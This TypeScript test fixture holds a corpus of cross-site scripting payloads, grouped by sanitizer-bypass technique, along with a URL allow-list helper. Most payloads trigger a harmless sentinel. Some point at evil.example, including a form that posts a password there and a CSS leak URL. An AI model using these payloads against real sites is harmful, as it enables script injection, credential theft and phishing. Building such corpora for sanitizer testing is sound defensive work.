/**
 * Hostile markup and text for every field the back-ends fill. Each payload that ever runs calls the
 * page's sentinel `__xss()` (or `alert`, or fetches the canary path), so a test only has to watch those.
 */
export interface Payload {
  /**
   * The key of `rows` that the payload is listed under. Many payloads share one value, so it names
   * a group and can't pick out a single entry; the position in `CORPUS` does that.
   */
  cls: string
  /**
   * The markup exactly as a back-end would send it, often left unclosed or badly nested on
   * purpose. It serves two ends: it goes whole into a reply, and a spec may look for the same
   * string as visible text. Tidying an entry, by closing a tag or adding quotes, therefore changes
   * both what the parser is given and what the page is expected to show.
   */
  html: string
}

/**
 * Kept free of spaces, quotes, commas and angle brackets, so the one spelling fits an unquoted
 * attribute, either kind of quoted attribute, a script body and a quoted string such as
 * `constructor('__xss()')`. A space in it would end an unquoted `onerror=` value early and leave a
 * broken handler that proves nothing. The `srcdoc` payloads write `parent.` before it, because a
 * framed document has a global object of its own and the sentinel is the outer page's.
 */
const S = '__xss()'
/**
 * A real tab character inside the word `javascript`, which URL parsing drops, so the scheme still
 * reads as whole. The payloads with `&#x09;` reach the same value by another road: there the HTML
 * parser makes the tab out of a character reference.
 */
const TAB = '\t'
/**
 * The line-break twin of `TAB`, also dropped wherever it stands in a URL. A filter that compares
 * the raw text with `javascript:` would miss both.
 */
const NL = '\n'

const rows: Record<string, string[]> = {
  'script and handlers': [
    `<script>${S}</script>`,
    `<SCRIPT SRC=data:text/javascript,${S}></SCRIPT>`,
    `<img src=x onerror=${S}>`,
    `<img src=x onerror="${S}"/>`,
    `<IMG SRC=x OnErRoR=${S}>`,
    `<img src=x onerror\t=\t${S}>`,
    `<img/src=x/onerror=${S}>`,
    `<img src=x onerror=&#95;&#95;xss()>`,
    `<svg onload=${S}>`,
    `<svg><g onload=${S}></g></svg>`,
    `<body onload=${S}>`,
    `<details open ontoggle=${S}>`,
    `<video><source onerror=${S}></video>`,
    `<audio src=x onerror=${S}>`,
    `<input autofocus onfocus=${S}>`,
    `<marquee onstart=${S}>x</marquee>`,
    `<div style="width:1px;height:1px" onmouseover=${S}>x</div>`,
    `<img src="x"onerror="${S}">`,
    `<img src=x onerror=${S}//`,
    `<<img src=x onerror=${S}>`,
    `<img src=x:alert(1) onerror=eval(src)>`,
    `<select autofocus onfocus=${S}></select>`,
  ],
  'parser mutation': [
    `<noscript><p title="</noscript><img src=x onerror=${S}>">`,
    `<title><img src=x onerror=${S}></title>`,
    `<textarea><img src=x onerror=${S}></textarea>`,
    `<svg></p><style><a id="</style><img src=1 onerror=${S}>">`,
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${S}&gt;">`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${S}>`,
    `<svg><style><img src=x onerror=${S}></style></svg>`,
    `<math><style><img src=x onerror=${S}></style></math>`,
    `<noembed><img title="</noembed><img src=x onerror=${S}>"></noembed>`,
    `<noframes><img title="</noframes><img src=x onerror=${S}>"></noframes>`,
    `<xmp><img title="</xmp><img src=x onerror=${S}>"></xmp>`,
    `<iframe><img title="</iframe><img src=x onerror=${S}>"></iframe>`,
    `<listing>&lt;img src=x onerror=${S}&gt;</listing>`,
    `<table><tr><td><svg><desc><table><tr><td><img src=x onerror=${S}></td></tr></table></desc></svg></td></tr></table>`,
    `<a><table><a></table><img src=x onerror=${S}>`,
    `<p><svg><p><img src=x onerror=${S}></svg>`,
    `<!--><img src=x onerror=${S}>-->`,
    `<!--<img src="--><img src=x onerror=${S}//">`,
    `<![CDATA[><img src=x onerror=${S}>]]>`,
    `<?xml ><img src=x onerror=${S}>?>`,
    `<template><img src=x onerror=${S}></template>`,
    `<div><template><style></template><img src=x onerror=${S}></style></div>`,
  ],
  'namespace confusion': [
    `<svg><foreignObject><img src=x onerror=${S}></foreignObject></svg>`,
    `<math><mi><svg><mtext><img src=x onerror=${S}>`,
    `<svg><annotation-xml encoding="text/html"><img src=x onerror=${S}></annotation-xml></svg>`,
    `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${S}></style></annotation-xml></math>`,
    `<svg><title><img src=x onerror=${S}></title></svg>`,
    `<svg><desc><svg><img src=x onerror=${S}></svg></desc></svg>`,
    `<math><mtext><svg><mglyph><style><img src=x onerror=${S}></style></mglyph></svg></mtext></math>`,
    `<svg><script>${S}</script></svg>`,
    `<svg><script href=data:,${S} /></svg>`,
    `<svg><animate attributeName=href values=javascript:${S} /><a><text y=20>x</text></a></svg>`,
    `<svg><set attributeName=onmouseover to=${S} /></svg>`,
    `<math><maction actiontype="statusline" xlink:href="javascript:${S}">x</maction></math>`,
  ],
  'rawtext breakouts': [
    `</style><img src=x onerror=${S}>`,
    `</script><img src=x onerror=${S}>`,
    `</textarea><img src=x onerror=${S}>`,
    `</title><img src=x onerror=${S}>`,
    `</noscript><img src=x onerror=${S}>`,
    `"><img src=x onerror=${S}>`,
    `'><img src=x onerror=${S}>`,
    `--><img src=x onerror=${S}>`,
    `]]><img src=x onerror=${S}>`,
    `</p></div></body></html><img src=x onerror=${S}>`,
  ],
  'DOM clobbering': [
    `<img name="cookie">`,
    `<form id="__xss"></form><img id="location" name="location">`,
    `<a id="defaultView"></a><a id="defaultView" name="ownerDocument" href="javascript:${S}"></a>`,
    `<img name="getElementById"><img name="querySelector">`,
    `<a id="__VUE_OPTIONS_API__"></a><a id="__vue_app__" name="config"></a>`,
    `<form name="body"><input name="innerHTML"></form>`,
    `<img id="app"><div id="q-app"></div>`,
    `<a id="sessionStorage" href="https://evil.example/"></a>`,
    `<img name="attributes"><img name="nodeName"><img name="parentNode">`,
    `<iframe name="__xss"></iframe><a id="alert" href="javascript:${S}">x</a>`,
  ],
  'script URLs': [
    `<a href="javascript:${S}">x</a>`,
    `<a href="JaVaScRiPt:${S}">x</a>`,
    `<a href=" javascript:${S}">x</a>`,
    `<a href="java${TAB}script:${S}">x</a>`,
    `<a href="java${NL}script:${S}">x</a>`,
    `<a href="java\rscript:${S}">x</a>`,
    `<a href="\x01javascript:${S}">x</a>`,
    `<a href="\x00javascript:${S}">x</a>`,
    `<a href="javascript&#58;${S}">x</a>`,
    `<a href="javascript&colon;${S}">x</a>`,
    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${S}">x</a>`,
    `<a href="&#x6A;avascript:${S}">x</a>`,
    `<a href="jav&#x09;ascript:${S}">x</a>`,
    `<a href="jav&#x0A;ascript:${S}">x</a>`,
    `<a href="javascript&#0000058${S}">x</a>`,
    `<a href="%6Aavascript:${S}">x</a>`,
    `<a href="vbscript:msgbox(1)">x</a>`,
    `<a href="livescript:${S}">x</a>`,
    `<area href="javascript:${S}">`,
    `<img src="javascript:${S}">`,
    `<iframe src="javascript:${S}"></iframe>`,
    `<a href="javascript:fetch('/__canary/xss')">x</a>`,
  ],
  'data, srcdoc and objects': [
    `<a href="data:text/html,<script>${S}</script>">x</a>`,
    `<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygpPC9zY3JpcHQ+">x</a>`,
    `<img src="data:image/svg+xml,<svg onload=${S}>">`,
    `<iframe srcdoc="<script>parent.${S}</script>"></iframe>`,
    `<iframe srcdoc="&lt;img src=x onerror=parent.${S}&gt;"></iframe>`,
    `<object data="data:text/html,<script>${S}</script>"></object>`,
    `<embed src="data:text/html,<script>${S}</script>">`,
    `<embed src="javascript:${S}">`,
    `<object data="javascript:${S}"></object>`,
    `<frameset><frame src="javascript:${S}"></frameset>`,
  ],
  'svg links': [
    `<svg><a xlink:href="javascript:${S}"><text x=0 y=20>tap</text></a></svg>`,
    `<svg><a href="javascript:${S}"><rect width=50 height=50 /></a></svg>`,
    `<svg xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="data:text/html,<script>${S}</script>"><text y=20>x</text></a></svg>`,
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${S}'/></svg>#x"/></svg>`,
    `<svg><image href="x" onerror="${S}"/></svg>`,
    `<svg><a><animate attributeName="xlink:href" values="javascript:${S}"/><text y=20>x</text></a></svg>`,
  ],
  'forms, base and meta': [
    `<form action="javascript:${S}"><button>go</button></form>`,
    `<form action="https://evil.example/steal" method="post"><input name="password"></form>`,
    `<button formaction="javascript:${S}">go</button>`,
    `<input type="image" src="x" formaction="https://evil.example">`,
    `<base href="javascript:/">`,
    `<base href="https://evil.example/">`,
    `<meta http-equiv="refresh" content="0;url=javascript:${S}">`,
    `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
    `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
    `<link rel="stylesheet" href="https://evil.example/x.css">`,
    `<link rel="import" href="https://evil.example/x.html">`,
  ],
  styles: [
    `<div style="background:url(javascript:${S})">x</div>`,
    `<div style="width:expression(${S})">x</div>`,
    `<div style="behavior:url(https://evil.example/x.htc)">x</div>`,
    `<div style="-moz-binding:url(https://evil.example/x.xml#x)">x</div>`,
    `<style>@import 'https://evil.example/x.css';</style>`,
    `<style>*{background:url("https://evil.example/leak")}</style>`,
    `<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>`,
    `<p style="background-image:url(&quot;javascript:${S}&quot;)">x</p>`,
  ],
  'protocol-relative addresses': [
    `<a href="//evil.example/login">x</a>`,
    `<a href="\\\\evil.example/login">x</a>`,
    `<a href="/\\evil.example/login">x</a>`,
    `<a href=" //evil.example/">x</a>`,
    `<a href="/${TAB}/evil.example/">x</a>`,
    `<a href="/&#x0A;/evil.example/">x</a>`,
    `<area href="//evil.example/">`,
    `<svg><a href="//evil.example/"><text y=20>x</text></a></svg>`,
  ],
  'template expressions': [
    `{{constructor.constructor('${S}')()}}`,
    `{{ $el.ownerDocument.defaultView.${S} }}`,
    `\${${S}}`,
    `{<b></b>{constructor.constructor('${S}')()}<i></i>}`,
    `{<script></script>{ _c.constructor('${S}')() }}`,
    `<div v-html="'<img src=x onerror=${S}>'"></div>`,
    `<div v-on:click="${S}" @click="${S}" :title="${S}">x</div>`,
    `[[ ${S} ]]`,
    `<%= ${S} %>`,
    `#{${S}}`,
    `<div data-v-app="" v-if="${S}"></div>`,
    `{{_openBlock.constructor('${S}')()}}`,
  ],
}

/** The corpus, with the bypass class of each payload. */
export const CORPUS: Payload[] = Object.entries(rows).flatMap(([cls, list]) =>
  list.map((html) => ({ cls, html })),
)

/** URL-valued attributes whose values a sanitised document may hold. */
export const URL_ATTRS = ['href', 'src', 'xlink:href', 'action', 'formaction', 'poster', 'background', 'data']

/** What a URL attribute may hold after sanitising: https, mail, phone, or relative to the site. */
export function allowedUrl(value: string): boolean {
  // the browser drops tabs and line breaks and trims control characters before it reads a scheme
  let v = value.replace(/[\t\n\r]/g, '')
  while (v && v[0]! <= ' ') v = v.slice(1)
  // "//host" and "\\host" take the page's own scheme, so they count as outside addresses too
  if (/^[\\/]{2}/.test(v)) return false
  const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(v)
  return !scheme || ['https', 'mailto', 'tel'].includes(scheme[1]!.toLowerCase())
}
